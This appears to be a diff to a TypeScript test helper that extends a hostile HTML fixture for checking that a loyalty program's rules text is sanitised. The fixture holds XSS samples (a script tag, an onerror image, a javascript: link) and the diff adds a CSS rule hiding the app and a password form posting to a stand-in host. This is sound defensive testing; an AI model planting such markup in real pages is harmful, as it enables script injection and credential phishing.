@@ -30,7 +30,8 @@ export async function paginaVisivel(page: Page): Promise<number> {
 /**
  * Rules text with formatting to keep and, hidden in it, what must never run:
  * a script, an image whose error handler runs, a `javascript:` link. Each of
- * them would set a flag on the window.
+ * them would set a flag on the window. Also a style element that would hide
+ * the whole app and a form asking for the password.
  */
 export const REGULAMENTO_HOSTIL =
   '<h3 style="color: rgb(0, 128, 0); text-align: center;">Regulamento do Programa</h3>' +
@@ -38,7 +39,9 @@ export const REGULAMENTO_HOSTIL =
   '<script>window.__regulamentoScript = true</script>' +
   '<p>2. Veja <a id="link-regras" href="https://www.zelvo.com.br/regras">as regras</a>' +
   ' e <a id="link-hostil" href="javascript:window.__regulamentoLink = true">o prêmio</a>.</p>' +
-  '<img id="img-hostil" src="nao-existe.png" onerror="window.__regulamentoImagem = true">';
+  '<img id="img-hostil" src="nao-existe.png" onerror="window.__regulamentoImagem = true">' +
+  '<style>app-root { display: none !important; } body { background: red !important; }</style>' +
+  '<form id="form-hostil" action="https://x.example/coleta"><input name="senha" type="password"><button>Confirmar</button></form>';
 
 /** Makes GET /textoFidelidade/regulamento answer with the given markup. */
 export async function regulamento(backend: BackendClient, texto: string): Promise<void> {
